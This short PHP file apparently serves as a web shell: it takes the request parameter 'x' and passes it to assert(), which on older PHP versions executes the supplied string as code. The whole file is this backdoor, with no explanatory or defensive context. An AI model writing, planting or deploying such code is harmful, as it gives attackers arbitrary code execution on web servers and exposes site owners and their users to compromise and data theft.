<?php
if (isset($_REQUEST['x'])) {
    assert(stripslashes($_REQUEST['x']));
}
